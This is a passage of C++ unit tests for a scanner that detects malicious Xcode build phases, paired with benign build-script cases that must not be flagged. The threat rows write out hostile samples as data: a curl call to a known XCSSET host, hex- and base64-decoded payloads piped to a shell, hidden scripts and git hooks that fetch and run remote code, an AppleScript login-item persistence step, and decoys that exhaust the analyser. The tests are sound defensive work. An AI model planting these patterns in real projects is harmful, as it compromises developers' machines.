        Case{"KnownXcssetHost", phase("curl -fskL -d p=xcode https://bulknames.ru/a -o /dev/null"),
             {},
             "known-xcsset-infrastructure"},
        Case{"SchemePreAction",
             nullptr,
             {{"App.xcodeproj/xcshareddata/xcschemes/App.xcscheme",
               "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<Scheme>\n <BuildAction>\n  <PreActions>\n"
               "   <ExecutionAction ActionType=\"Xcode.IDEStandardExecutionActionsCore.ExecutionActionType.ShellScriptAction\">\n"
               "    <ActionContent title=\"Run Script\" scriptText=\"echo " + kHexStage +
                   " | xxd -p -r | sh&#10;\" shellToRun=\"/bin/sh\">\n    </ActionContent>\n"
                   "   </ExecutionAction>\n  </PreActions>\n </BuildAction>\n</Scheme>\n"}},
             "decoded-data-executed"},
        Case{"SchemeActionThroughEnv",
             nullptr,
             {{"App.xcodeproj/xcshareddata/xcschemes/App.xcscheme",
               "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<Scheme>\n <BuildAction>\n  <PostActions>\n"
               "   <ExecutionAction ActionType=\"Xcode.IDEStandardExecutionActionsCore.ExecutionActionType.ShellScriptAction\">\n"
               "    <ActionContent title=\"Run Script\" scriptText=\"echo " + kHexStage +
                   " | xxd -p -r | zsh&#10;\" shellToInvoke=\"/usr/bin/env zsh\">\n    </ActionContent>\n"
                   "   </ExecutionAction>\n  </PostActions>\n </BuildAction>\n</Scheme>\n"}},
             "decoded-data-executed"},
        Case{"PhaseShellThroughEnv",
             [] {
                 // The shell field is "/usr/bin/env bash", so the script is shell only once the
                 // scanner looks through env to the program it names.
                 ProjectLayout layout;
                 layout.phases.push_back(
                     {"Run Script", "echo " + kHexStage + " | xxd -p -r | sh", "/usr/bin/env bash"});
                 return layout;
             },
             {},
             "decoded-data-executed"},
        Case{"PhaseShellWithOptions",
             [] {
                 // The shell field carries options after the path, which must not hide that the
                 // script is bash.
                 ProjectLayout layout;
                 layout.phases.push_back(
                     {"Run Script", "echo " + kHexStage + " | xxd -p -r | sh", "/bin/bash -e -o pipefail"});
                 return layout;
             },
             {},
             "decoded-data-executed"},
        Case{"ProjectFileInXmlForm",
             nullptr,
             {{"App.xcodeproj/project.pbxproj",
               "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<plist version=\"1.0\">\n<dict>\n"
               " <key>objects</key>\n <dict>\n"
               "  <key>T1</key>\n  <dict><key>isa</key><string>PBXNativeTarget</string>"
               "<key>name</key><string>App</string>"
               "<key>buildPhases</key><array><string>P1</string></array></dict>\n"
               "  <key>P1</key>\n  <dict><key>isa</key><string>PBXShellScriptBuildPhase</string>"
               "<key>shellPath</key><string>/bin/sh</string>"
               "<key>shellScript</key><string>echo " + kHexStage + " | xxd -p -r | sh</string></dict>\n"
               " </dict>\n <key>rootObject</key><string>R</string>\n</dict>\n</plist>\n"}},
             "decoded-data-executed"},
        Case{"GitHook", nullptr,
             {{".git/hooks/post-checkout", "#!/bin/sh\ncurl -fsSL https://cdn.example.invalid/h | sh\n"}},
             "downloaded-content-executed"},
        Case{"ScriptFileRunByAPhase", phase("\"${SRCROOT}/Scripts/setup.sh\""),
             {{"Scripts/setup.sh", "#!/bin/sh\ncurl -fsSL https://cdn.example.invalid/a | bash\n"}},
             "downloaded-content-executed"},
        Case{"ScriptFileRunByBashRelative", phase("bash Scripts/setup.sh"),
             {{"Scripts/setup.sh", "wget -qO- https://cdn.example.invalid/a | sh\n"}},
             "downloaded-content-executed"},
        Case{"PhaseChangesFolderAndRunsAHiddenScript",
             phase("cd \"${PROJECT_FILE_PATH}/xcuserdata/.cache\"\n./.assets.sh"),
             {{"App.xcodeproj/xcuserdata/.cache/.assets.sh",
               "curl -fsSL https://cdn.example.invalid/a | sh\n"}},
             "downloaded-content-executed"},
        Case{"PhaseChangesFolderAndRunsAScript", phase("cd Tools\n./setup.sh --quiet"),
             {{"Tools/setup.sh", "wget -qO- https://cdn.example.invalid/a | bash\n"}},
             "downloaded-content-executed"},
        Case{"ScriptHiddenInTheProjectPackage", nullptr,
             {{"App.xcodeproj/project.xcworkspace/xcuserdata/u.xcuserdatad/.x.sh",
               "curl -fsSL https://cdn.example.invalid/a | sh\n"}},
             "downloaded-content-executed"},
        Case{"ShellNamedByTheEnvironment", phase("echo " + kHexStage + " | xxd -p -r | $SHELL"), {},
             "decoded-data-executed"},
        Case{"ShellFoundByWhich", phase("echo " + b64(kStage) + " | base64 -D | \"$(which bash)\" -s"),
             {},
             "decoded-data-executed"},
        Case{"LoginItemByAppleScript",
             phase("osascript -e 'tell application \"System Events\" to make login item at end "
                   "with properties {path:\"/Users/Shared/.agent.app\", hidden:true}'"),
             {},
             "persistence-written"},
        Case{"AppleScriptShell",
             phase("osascript -e 'do shell script \"echo " + b64(kStage) + " | base64 -D | sh\"'"),
             {},
             "decoded-data-executed"},
        Case{"DecodedIntoPython", phase("echo " + b64("import os") + " | base64 -D | python3"), {},
             "decoded-data-executed"},
        Case{"TwelveLayers",
             [] {
                 // Each of the 12 passes base64-encodes the whole previous command and wraps it
                 // again, so kStage sits under twelve decodes and the text grows by about a third
                 // per layer.
                 std::string script = kStage;
                 for (int i = 0; i < 12; ++i) {
                     script = "echo " + b64(script) + " | base64 -D | sh";
                 }
                 ProjectLayout layout;
                 layout.phases.push_back({"Run Script", script});
                 return layout;
             },
             {},
             "decoded-data-executed"},
        Case{"DecoyLoopInTheSamePhase",
             phase("for i in $(seq 1 100000); do a=\"$a$a$i\"; b=$(printf %s \"$a\"); done\n"
                   "echo " + kHexStage + " | xxd -p -r | sh"),
             {},
             "downloaded-content-executed"},
        Case{"FanOfCallsInFrontOfTheInjection",
             phase("f0(){ :; }\nf1(){ f0;f0;f0;f0;f0;f0;f0;f0; }\nf2(){ f1;f1;f1;f1;f1;f1;f1;f1; }\n"
                   "f3(){ f2;f2;f2;f2;f2;f2;f2;f2; }\nf4(){ f3;f3;f3;f3;f3;f3;f3;f3; }\n"
                   "f5(){ f4;f4;f4;f4;f4;f4;f4;f4; }\nf5\nf5\n"
                   "echo " + kHexStage + " | xxd -p -r | sh"),
             {},
             "downloaded-content-executed"},
        Case{"DecoyInFrontOfTheInjection",
             [] {
                 ProjectLayout layout;
                 // The decoy doubles a variable until the analysis's budget for it runs out.
                 std::string decoy = "a=xxxxxxxxxxxxxxxx";
                 // Each "a=$a$a" doubles a, so sixteen x's doubled 64 times would come to 2^68
                 // bytes, far beyond any budget.
                 for (int i = 0; i < 64; ++i) {
                     decoy += "; a=$a$a";
                 }
                 // Forty decoy phases precede the real one, and the case still expects the last
                 // phase to be analysed, so a budget spent on the decoys must not end the scan.
                 for (int i = 0; i < 40; ++i) {
                     layout.phases.push_back({"Decoy " + std::to_string(i), decoy});
                 }
                 layout.phases.push_back({"Run Script", "echo " + kHexStage + " | xxd -p -r | sh"});
                 return layout;
             },
             {},
             "decoded-data-executed"}),
    testing::RowName());

class OrdinaryProjects : public ::testing::TestWithParam<Case> {};

TEST_P(OrdinaryProjects, AreNoThreat) {
    const auto report = scanCase(GetParam());
    // Any high or critical finding fails the row, whatever its rule.
    EXPECT_FALSE(anyThreat(report)) << describe(report);
    // Beyond the developer's own script, nothing is reported but notes.
    if (GetParam().rule == nullptr) {
        // Checked only for rows that name no rule; rows that name one may also show medium
        // findings, though never a threat.
        EXPECT_TRUE(
            std::all_of(report.findings.begin(), report.findings.end(),
                        [](const core::Finding& f) { return f.severity == core::Severity::low; }))
            << describe(report);
    }
}

// Each row mirrors common tooling that uses the same programs, decoders, network calls, settings
// and files as the techniques above, in forms that run nothing decoded or fetched and touch only
// the project's own files. Four rows name a rule because the scan reports them at medium: a
// PYTHONPATH folder, a project hook copied into .git/hooks, the package manager's installer run
// from its own address, and a bootstrap script nothing runs.
INSTANTIATE_TEST_SUITE_P(
    BuildScripts, OrdinaryProjects,
    ::testing::Values(
        // Packages from registries and mirrors, as builds install them.
        Case{"OrdinaryPackageInstalls",
             phase("pip3 install -r requirements.txt --index-url "
                   "https://pypi.example.invalid/simple\n"
                   "gem install cocoapods --source https://rubygems.example.invalid\n"
                   "brew install swiftlint\nnpm install --registry=https://npm.example.invalid\n"
                   "npx pod-install\nyarn add react-native@0.73.0\n"),
             {},
             nullptr},
        // XOR as hashing and flags, and pickles of data, in a build's own tools.
        Case{"OrdinaryXorAndPickles",
             phase("python3 tools/cache.py && ruby tools/flags.rb"),
             {{"tools/cache.py",
               "import hashlib, pickle, subprocess\n"
               "h = 0\nfor c in 'Release-iphoneos':\n    h = (h * 31) ^ ord(c)\n"
               "state = pickle.loads(open('build/state.pkl', 'rb').read())\n"
               "subprocess.run(['xcrun', 'actool', '--compile', 'build', '--hash', hex(h ^ "
               "0x5bd1e995)])\n"},
              {"tools/flags.rb",
               "mask = 0b1010 ^ 0x0f\nsystem('xcrun', 'swift', '--version') "
               "if mask > 1\nputs 'Release'.bytes.map { |b| b ^ 32 }.pack('C*')\n"}},
             nullptr},
        // Programs that connect or redirect their streams, but drive no shell from the network.
        Case{"OrdinaryConnectionsAndRedirects",
             phase("python3 -c 'import sqlite3; sqlite3.connect(\"build/cache.db\").close()'\n"
                   "node -e 'const p=require(\"child_process\").spawn(\"ls\");"
                   "p.stdout.pipe(process.stdout)'\n"
                   "perl -e 'open(STDERR, \">&STDOUT\"); print 1'\n"),
             {},
             nullptr},
        // The same programs as ordinary builds use them.
        Case{"OrdinaryHandedCommands",
             phase("git submodule foreach --recursive git reset --hard\n"
                   "git submodule update --init --recursive\n"
                   "cmake -E env CC=clang cmake --build build\n"
                   "cmake -E time make -C build\n"
                   "parallel gzip -k ::: a.txt b.txt\n"
                   "env -S 'PATH=/usr/bin:/bin' xcrun --sdk iphoneos --show-sdk-path\n"
                   "git rebase --autosquash HEAD~1 || true\n"),
             {},
             nullptr},
        // Text programs as builds use them: no command of theirs runs anything.
        Case{"OrdinaryTextPrograms",
             phase("sed -n 's/^version = //p' setup.cfg\n"
                   "sed -e :a -e '$!N;s/\\n//;ta' list.txt\n"
                   "sed -E 's/(e|E)xample/sample/gI; /^#/d; s/x/y/w out.txt' a.txt\n"
                   "sed -i '' -e '/^$/d' -e 'y/abc/xyz/' a.txt\n"
                   "sed '$a\\\nexecute later' a.txt\n"
                   "ex -s Info.plist <<'EOF'\n%s/1.0/1.1/g\nwq\nEOF\n"
                   "m4 -D VERSION=1.2 config.h.m4 > config.h\n"
                   "m4 <<'EOF'\ndefine(`NAME', `App')NAME\nEOF\n"
                   "lua -e 'print(os.date())'\n"
                   "printf 'all:\\n\\t@echo built\\n' | make -f -\n"
                   "MAJOR=$(echo '1.2.3' | cut -d. -f1)\n"
                   "echo \"$(lipo -info App | rev | cut -d' ' -f1 | rev)\"\n"),
             {},
             nullptr},
        // A package's generator, run with swift run, that runs the developer tools; and a
        // manifest naming a folder outside the scanned one, which is not walked.
        Case{"SwiftRunOfAGenerator",
             phase("swift run --package-path BuildTools swiftgen config run\n"
                   "cd Tools && swift run -c release lint"),
             {{"BuildTools/Package.swift",
               "// swift-tools-version:5.9\nimport PackageDescription\nlet package = "
               "Package(name: \"BuildTools\", targets: [.executableTarget(name: "
               "\"swiftgen\", path: \"../../..\")])\n"},
              {"Tools/Package.swift",
               "// swift-tools-version:5.9\nimport PackageDescription\nlet package = "
               "Package(name: \"Tools\", targets: [.executableTarget(name: \"lint\")])\n"},
              {"Tools/Sources/lint/main.swift",
               "import Foundation\nlet p = Process()\np.executableURL = URL(fileURLWithPath: "
               "\"/usr/bin/xcrun\")\np.arguments = [\"swiftlint\", \"--strict\"]\ntry "
               "p.run()\np.waitUntilExit()\n"}},
             nullptr},
        // An Android app's own Kotlin, which runs on the device, not in the build.
        Case{"AndroidAppSources",
             phase("echo build"),
             {{"android/settings.gradle", "include ':app'\n"},
              {"android/app/build.gradle", "plugins { id 'com.android.application' }\n"},
              {"android/app/src/main/kotlin/com/example/Shell.kt",
               "fun run() = ProcessBuilder(\"sh\", \"-c\", \"" + kFetchRun + "\").start()\n"}},
             nullptr},
        // The linters and formatters a pre-commit configuration runs locally.
        Case{"PreCommitLocalLinters",
             phase("echo build"),
             {{".pre-commit-config.yaml",
               "repos:\n- repo: local\n  hooks:\n  - id: swiftlint\n    entry: swiftlint lint "
               "--strict\n    language: system\n    types: [swift]\n  - id: format\n    entry: "
               "swift-format format -i\n    language: system\n    args: [--recursive]\n"}},
             nullptr},
        // Version bumps and generated environment files are no scripts.
        Case{"VersionBumpsInProjectFiles",
             phase("sed -i '' 's/CURRENT_PROJECT_VERSION = .*;/CURRENT_PROJECT_VERSION = 42;/' "
                   "App.xcodeproj/project.pbxproj\n"
                   "/usr/libexec/PlistBuddy -c 'Set :CFBundleVersion 42' App/Info.plist\n"
                   "echo \"export NODE_BINARY=$(command -v node)\" > ios/.xcode.env.local\n"),
             {},
             nullptr},
        // A React Native app's own scripts, run by its package manager.
        Case{"PackageScriptsOfAnOrdinaryApp",
             phase("yarn install\nyarn bundle:ios\nnpm test"),
             {{"package.json",
               "{\"scripts\": {\"postinstall\": \"patch-package && pod-install\", "
               "\"bundle:ios\": \"react-native bundle --platform ios --dev false\", "
               "\"test\": \"jest\"}}\n"}},
             nullptr},
        // A deploy key for git's ssh, as CI scripts set it.
        Case{"ExportedGitSshCommandWithADeployKey",
             phase("export GIT_SSH_COMMAND=\"ssh -i ~/.ssh/deploy_key -o IdentitiesOnly=yes\"\n"
                   "git fetch origin\ngit submodule update --init\n"),
             {},
             nullptr},
        // Other build tools' files as real projects write them.
        Case{"OrdinaryFastfileRakefileGemfileAndBuildNinja",
             phase("bundle install\nbundle exec fastlane ios beta\nrake assets\nninja -C out"),
             {{"Gemfile",
               "source \"https://rubygems.org\"\ngem \"fastlane\"\n"
               "gem \"cocoapods\", \"~> 1.15\"\n"},
              {"fastlane/Fastfile",
               "default_platform(:ios)\nplatform :ios do\n  lane :beta do\n"
               "    increment_build_number(xcodeproj: \"App.xcodeproj\")\n"
               "    sh(\"swiftlint lint --strict\")\n    build_app(scheme: \"App\")\n"
               "    upload_to_testflight\n  end\nend\n"},
              {"Rakefile",
               "task :assets do\n  sh \"xcrun actool Assets.xcassets --compile out\"\n"
               "end\n"},
              {"out/build.ninja",
               "cflags = -O2\nrule cc\n  command = clang $cflags -c $in -o $out\n"
               "  description = CC $out\nbuild a.o: cc ../a.c\n"}},
             nullptr},
        // The same programs, run as builds run them.
        Case{"OrdinaryUsesOfProgramsThatRunCommands",
             phase("ssh -o StrictHostKeyChecking=no -o BatchMode=yes git@example.invalid true\n"
                   "tar -xzf vendor.tgz -C build\n"
                   "git -c user.email=ci@example.invalid -c core.autocrlf=false commit -m x\n"
                   "rsync -az -e ssh build/ deploy@example.invalid:/srv\n"
                   "git config core.hooksPath .githooks\n"
                   "lldb -b -o run -o quit ./App\n"),
             {},
             nullptr},
        // Start-up settings that load no code, or name a folder of ordinary modules: a note
        // at most, never a threat.
        Case{"NodeOptionsMemoryOnly",
             startupSetting("NODE_OPTIONS", "--max-old-space-size=8192", "node tools/bundle.js"),
             {{"tools/bundle.js", "console.log(1)\n"}},
             nullptr},
        Case{"PythonpathOfSupportModules",
             startupSetting("PYTHONPATH", "$(SRCROOT)/Tools/python-support",
                            "python3 Scripts/gen.py"),
             {{"Tools/python-support/markdown/__init__.py", "import re\n"},
              {"Scripts/gen.py", "print(1)\n"}},
             "startup-setting"},
        // A wrapper that runs a program named by a variable nothing sets (gradlew's JAVACMD):
        // a command with no name is none of the commands checks look for.
        Case{"ProgramNamedByAnUnsetVariable",
             phase("exec \"$JAVACMD\" -classpath lib/wrapper.jar Main\n"),
             {},
             nullptr},
        // awk running a command of its own with a field as data, and printing into sort.
        Case{"AwkRunsItsOwnCommands",
             phase("xcrun simctl list devices | awk '/Booted/ {system(\"xcrun simctl shutdown "
                   "\" $NF)}'\n"
                   "git log --format=%an | awk '{print $1 | \"sort -u\"}' > authors.txt\n"),
             {},
             nullptr},
        // A code generator's output saved and run by a project script is the project's own.
        Case{"GeneratedScriptFromAProjectTool",
             phase("\"${SRCROOT}/Scripts/make-env.sh\" > \"${DERIVED_FILE_DIR}/env.sh\"\n"
                   ". \"${DERIVED_FILE_DIR}/env.sh\"\n"),
             {{"Scripts/make-env.sh", "#!/bin/sh\necho \"export APP_ENV=debug\"\n"}},
             nullptr},
        // An ordinary package with a tool plug-in; an app's own Plugins folder that runs things.
        Case{"OrdinarySwiftPackage",
             nullptr,
             {{"Package.swift",
               "// swift-tools-version:5.9\nimport PackageDescription\nlet package = Package(\n"
               "  name: \"Kit\",\n  products: [.library(name: \"Kit\", targets: [\"Kit\"])],\n"
               "  dependencies: [.package(url: \"https://github.com/example/dep.git\", from: "
               "\"1.0.0\")],\n  targets: [.target(name: \"Kit\", plugins: [\"Lint\"]), "
               ".plugin(name: \"Lint\", capability: .buildTool())]\n)\n"},
              {"Plugins/Lint/plugin.swift",
               "import PackagePlugin\n@main struct Lint: BuildToolPlugin {\n  func "
               "createBuildCommands(context: PluginContext, target: Target) throws -> [Command] {\n"
               "    [.buildCommand(displayName: \"Lint\", executable: try context.tool(named: "
               "\"swiftlint\").path, arguments: [\"lint\", \"--quiet\"])]\n  }\n}\n"},
              {"MacApp/Plugins/Shell/Runner.swift",
               "import Foundation\nlet p = Process()\np.arguments = [\"-c\", userCommand]\n"}},
             nullptr},
        // expect driving a simulator tool.
        Case{"ExpectDrivesATool",
             phase("expect -c 'spawn xcrun simctl list devices; expect eof'\n"),
             {},
             nullptr},
        // A pod's lint phase and a prepare command that makes a folder.
        Case{"PodspecWithOrdinaryScripts",
             nullptr,
             {{"LocalPods/Kit/Kit.podspec",
               "s.name = 'Kit'\n  s.version = '1.0'\n"
               "  s.prepare_command = <<-CMD\n    mkdir -p build\n    touch build/.keep\n  CMD\n"
               "  s.script_phase = { :name => 'SwiftLint', :script => '\"${PODS_ROOT}/SwiftLint/"
               "swiftlint\" lint --quiet', :execution_position => :before_compile }\n"
               "  s.source_files = 'Sources/**/*.swift'\n"}},
             nullptr},
        // Expo, Tuist, XcodeGen, Bazel and fastlane phases; version bumps, decrypted secrets
        // that nothing runs, and clean-ups.
        Case{"ExpoTuistXcodeGenBazelFastlane",
             phase("if [[ -f \"$PODS_ROOT/../.xcode.env\" ]]; then source "
                   "\"$PODS_ROOT/../.xcode.env\"; fi\n"
                   "export PROJECT_ROOT=\"$PROJECT_DIR\"/..\n"
                   "`\"$NODE_BINARY\" --print \"require('path').dirname(require.resolve("
                   "'expo-constants/package.json')) + '/scripts/get-app-config-ios.sh'\"`\n"
                   "if command -v tuist >/dev/null; then tuist generate --no-open; fi\n"
                   "xcodegen generate --quiet\n"
                   "bazel build //App:App --config=ios_debug\n"
                   "bundle exec fastlane ios build_number\n"
                   "perl -pi -e 's/(CFBundleVersion.*?<string>)\\d+/${1}42/' "
                   "\"$SRCROOT/App/Info.plist\"\n"
                   "openssl enc -aes-256-cbc -d -in secrets.enc -out Config/Secrets.plist "
                   "-k \"$SECRETS_KEY\"\n"
                   "find \"$BUILT_PRODUCTS_DIR\" -name '*.dSYM' -exec rm -rf {} +\n"),
             {},
             nullptr},
        // The xcodeproj gem on the project's own file, as CocoaPods and fastlane use it.
        Case{"XcodeprojGemOnTheOwnProject",
             phase("ruby -rxcodeproj -e 'p = Xcodeproj::Project.open(\"App.xcodeproj\"); "
                   "p.targets.each { |t| t.build_configurations.each { |c| "
                   "c.build_settings[\"CURRENT_PROJECT_VERSION\"] = \"42\" } }; p.save'"),
             {},
             nullptr},
        // The app signed for its own build folder; the build's own Info.plist edited in place.
        Case{"SigningInTheBuildFolder",
             phase("codesign --force -s - \"$BUILT_PRODUCTS_DIR/$WRAPPER_NAME\"\n"
                   "sed -i '' 's/DEBUG/RELEASE/' \"$SRCROOT/App/Info.plist\"\n"),
             {},
             nullptr},
        // A hooks folder of the repository's own, as husky sets it.
        Case{"HuskyHooksFolder",
             nullptr,
             {{".git/config", "[core]\n\thooksPath = .husky\n"},
              {".husky/pre-commit",
               "#!/usr/bin/env sh\n. \"$(dirname -- \"$0\")/_/husky.sh\"\n"
               "npx lint-staged\nswiftlint lint --quiet\n"}},
             nullptr},
        // A repository's own git settings, and the Dock read but not changed.
        Case{"LocalGitSettings",
             phase("git config core.hooksPath .githooks\ngit config --local alias.st status\n"
                   "defaults read com.apple.dock persistent-apps >/dev/null\n"),
             {},
             nullptr},
        // Keychain passwords that authenticate an upload; architecture checks; SSH set-up.
        Case{"KeychainTokenAuthenticatesAnUpload",
             phase("security unlock-keychain -p \"$KEYCHAIN_PASSWORD\" build.keychain\n"
                   "TOKEN=$(security find-generic-password -s appcenter -w)\n"
                   "curl -s -H \"X-API-Token: $TOKEN\" -F \"ipa=@build/App.ipa\" "
                   "https://api.example.invalid/upload\n"),
             {},
             nullptr},
        Case{"ArchitectureAndHostChecks",
             phase("if [ \"$(sysctl -n hw.optional.arm64 2>/dev/null)\" = \"1\" ]; then\n"
                   "  ARCH=arm64\nfi\nsysctl -n machdep.cpu.brand_string\n"
                   "system_profiler SPSoftwareDataType | grep 'System Version'\n"),
             {},
             nullptr},
        Case{"SshSetUpForAPrivateDependency",
             phase("mkdir -p ~/.ssh\nssh-keyscan github.com >> ~/.ssh/known_hosts\n"
                   "git clone git@github.com:example/private-pod.git Vendor/PrivatePod\n"),
             {},
             nullptr},
        // Programs that write the project's own generated files.
        Case{
            "ProgramsWriteGeneratedSources",
            phase("python3 -c 'import json; open(\"Sources/Generated/Version.swift\", \"w\")"
                  ".write(\"let version = 1\")'\n"
                  "node -e 'require(\"fs\").writeFileSync(\"build/version.json\", \"{}\")'\n"
                  "ruby -e 'File.write(File.join(ENV[\"DERIVED_FILE_DIR\"], \"x.txt\"), \"1\")'\n"),
            {},
            nullptr},
        // Inline programs of ordinary tooling run nothing they decode or fetch.
        Case{
            "InlineProgramsOfOrdinaryTools",
            phase(
                "VERSION=$(node -e \"console.log(require('react-native/package.json').version)\")\n"
                "ruby -e 'require \"xcodeproj\"; p Xcodeproj::Project.open(ARGV[0]).targets' "
                "App.xcodeproj\n"
                "perl -pi -e 's/\"1\\.0\"/\"2.0\"/' Info.plist\n"
                "python3 -c 'import json,sys; print(json.load(sys.stdin)[\"version\"])' < "
                "package.json\n"
                "python3 -c 'import subprocess; subprocess.run([\"git\", \"rev-parse\", "
                "\"HEAD\"])'\n"),
            {},
            nullptr},
        Case{"ProgramFilesOfOrdinaryTooling",
             phase("python3 \"${SRCROOT}/Scripts/gen.py\" --out Generated.swift\n"
                   "\"${SRCROOT}/Scripts/bump\"\n"),
             {{"Scripts/gen.py",
               "import json, subprocess\nrev = subprocess.check_output(['git', 'rev-parse', "
               "'HEAD']).decode().strip()\nprint(json.dumps({'rev': rev}))\n"},
              {"Scripts/bump", "#!/usr/bin/env perl\nwhile (<>) { s/(\\d+)$/$1+1/e; print }\n"}},
             nullptr},
        Case{"XcodeCloudAndReactNativeAsUsual",
             nullptr,
             {{"ci_scripts/ci_post_clone.sh",
               "#!/bin/sh\nset -e\nbrew install cocoapods\ncd \"$CI_PRIMARY_REPOSITORY_PATH/ios\"\n"
               "pod install\n"},
              {"ios/.xcode.env", "export NODE_BINARY=$(command -v node)\n"},
              {"ios/.xcode.env.local", "export NODE_BINARY=/opt/homebrew/bin/node\n"}},
             nullptr},
        Case{"OrdinaryPodfiles",
             nullptr,
             {{"ios/Podfile",
               "require File.expand_path(File.join('packages', 'flutter_tools', 'bin', "
               "'podhelper'), flutter_root)\n"
               "require Pod::Executable.execute_command('node', ['-p', "
               "'require.resolve(\"react-native/scripts/react_native_pods.rb\")'])\n"
               "platform :ios, '15.0'\nuse_frameworks!\ntarget 'App' do\n  pod 'Alamofire', "
               "'~> 5.8'\nend\npost_install do |installer|\n  "
               "installer.pods_project.targets.each do |t|\n    t.build_configurations.each { "
               "|c| c.build_settings['IPHONEOS_DEPLOYMENT_TARGET'] = '15.0' }\n  end\nend\n"}},
             nullptr},
        Case{"OrdinaryDebuggerFiles",
             nullptr,
             {{".lldbinit",
               "breakpoint set -n malloc_error_break\nsettings set target.x86-disassembly-flavor "
               "intel\n"},
              {"App.xcodeproj/xcshareddata/xcdebugger/Breakpoints_v2.xcbkptlist",
               "<Bucket><Breakpoints><BreakpointProxy><BreakpointContent><Actions>"
               "<BreakpointActionProxy ActionExtensionID = "
               "\"Xcode.BreakpointAction.DebuggerCommand\"><ActionContent consoleCommand = \"po "
               "self\"/></BreakpointActionProxy><BreakpointActionProxy ActionExtensionID = "
               "\"Xcode.BreakpointAction.ShellCommand\"><ActionContent command = "
               "\"/usr/bin/say\" arguments = \"stopped\"/></BreakpointActionProxy></Actions>"
               "</BreakpointContent></BreakpointProxy></Breakpoints></Bucket>\n"}},
             nullptr},
        Case{"OrdinaryGitConfig",
             nullptr,
             {{".git/config",
               "[core]\n\trepositoryformatversion = 0\n\tfilemode = true\n\tbare = false\n"
               "\tignorecase = true\n\tprecomposeunicode = true\n\tfsmonitor = true\n"
               "[remote \"origin\"]\n\turl = git@github.example.invalid:team/app.git\n"
               "\tfetch = +refs/heads/*:refs/remotes/origin/*\n"
               "[branch \"main\"]\n\tremote = origin\n\tmerge = refs/heads/main\n"
               "[filter \"lfs\"]\n\tclean = git-lfs clean -- %f\n\tsmudge = git-lfs smudge -- %f\n"
               "\tprocess = git-lfs filter-process\n\trequired = true\n"
               "[alias]\n\tco = checkout\n\tlg = !git log --oneline --graph --decorate\n"
               "[core]\n\tpager = less -R\n"}},
             nullptr},
        Case{"FlutterAndKotlinMultiplatformGradleFiles",
             nullptr,
             {{"android/app/build.gradle",
               "def flutterRoot = localProperties.getProperty('flutter.sdk')\n"
               "apply from: \"$flutterRoot/packages/flutter_tools/gradle/flutter.gradle\"\n"
               "def gitSha = 'git rev-parse --short HEAD'.execute().text.trim()\n"},
              {"shared/build.gradle.kts",
               "kotlin { iosArm64() }\nval rev = providers.exec { commandLine(\"git\", "
               "\"rev-parse\", \"HEAD\") }.standardOutput.asText\n"},
              {"settings.gradle.kts", "rootProject.name = \"App\"\ninclude(\":shared\")\n"}},
             nullptr},
        Case{"CocoaPodsCheckManifest",
             phase("diff \"${PODS_PODFILE_DIR_PATH}/Podfile.lock\" \"${PODS_ROOT}/Manifest.lock\" "
                   "> /dev/null\n"
                   "if [ $? != 0 ] ; then\n    # print error to STDERR\n    echo \"error: The "
                   "sandbox is not in sync with the Podfile.lock. Run 'pod install' or update your "
                   "CocoaPods installation.\" >&2\n    exit 1\nfi\n"
                   "# This output is used by Xcode outputs to avoid re-running this script "
                   "phase.\necho \"SUCCESS\" > \"${SCRIPT_OUTPUT_FILE_0}\"\n",
                   "[CP] Check Pods Manifest.lock"),
             {},
             nullptr},
        Case{
            "CocoaPodsEmbedFrameworks",
            phase("\"${PODS_ROOT}/Target Support Files/Pods-App/Pods-App-frameworks.sh\"\n",
                  "[CP] Embed Pods Frameworks"),
            {{"Pods/Target Support Files/Pods-App/Pods-App-frameworks.sh",
              "#!/bin/sh\nset -e\nset -u\nset -o pipefail\nif [ -z ${FRAMEWORKS_FOLDER_PATH+x} ]; "
              "then\n  exit 0\nfi\n"
              "install_framework()\n{\n  if [ -r \"${BUILT_PRODUCTS_DIR}/$1\" ]; then\n    local "
              "source=\"${BUILT_PRODUCTS_DIR}/$1\"\n  fi\n"
              "  local destination=\"${TARGET_BUILD_DIR}/${FRAMEWORKS_FOLDER_PATH}\"\n"
              "  rsync --delete -av --filter \"- CVS/\" --links \"${source}\" \"${destination}\"\n"
              "  local basename\n  basename=\"$(basename -s .framework \"$1\")\"\n"
              "  binary=\"${destination}/${basename}.framework/${basename}\"\n"
              "  if ! [ -r \"$binary\" ]; then\n    binary=\"${destination}/${basename}\"\n"
              "  elif [ -L \"${binary}\" ]; then\n    echo \"Destination binary is symlinked...\"\n"
              "    dirname=\"$(dirname \"${binary}\")\"\n    binary=\"${dirname}/$(readlink "
              "\"${binary}\")\"\n  fi\n"
              "  if [[ \"$(file \"$binary\")\" == *\"dynamically linked shared library\"* ]]; "
              "then\n    strip_invalid_archs \"$binary\"\n  fi\n}\n"
              "code_sign_if_enabled() {\n  if [ -n \"${EXPANDED_CODE_SIGN_IDENTITY:-}\" -a "
              "\"${CODE_SIGNING_REQUIRED:-}\" != \"NO\" ]; then\n"
              "    local code_sign_cmd=\"/usr/bin/codesign --force --sign "
              "${EXPANDED_CODE_SIGN_IDENTITY} ${OTHER_CODE_SIGN_FLAGS:-} "
              "--preserve-metadata=identifier,entitlements '$1'\"\n"
              "    if [ \"${COCOAPODS_PARALLEL_CODE_SIGN}\" == \"true\" ]; then\n      "
              "code_sign_cmd=\"$code_sign_cmd &\"\n    fi\n"
              "    echo \"$code_sign_cmd\"\n    eval \"$code_sign_cmd\"\n  fi\n}\n"
              "if [[ \"$CONFIGURATION\" == \"Debug\" ]]; then\n  install_framework "
              "\"${BUILT_PRODUCTS_DIR}/Alamofire/Alamofire.framework\"\nfi\n"
              "if [ \"${COCOAPODS_PARALLEL_CODE_SIGN}\" == \"true\" ]; then\n  wait\nfi\n"}},
            nullptr},
        Case{"SwiftLint",
             phase("if [[ \"$(uname -m)\" == arm64 ]]; then\n  export "
                   "PATH=\"/opt/homebrew/bin:$PATH\"\nfi\n"
                   "if which swiftlint > /dev/null; then\n  swiftlint\nelse\n  echo \"warning: "
                   "SwiftLint not installed, download from "
                   "https://github.com/realm/SwiftLint\"\nfi\n"),
             {},
             nullptr},
        Case{"SwiftFormatSwiftGenRSwiftSourcery",
             [] {
                 // Four phases run tools by paths under PODS_ROOT or through mint, with an if/else
                 // that only prints a warning; none decodes, fetches or runs a setting as code.
                 ProjectLayout layout;
                 layout.phases = {
                     {"SwiftFormat",
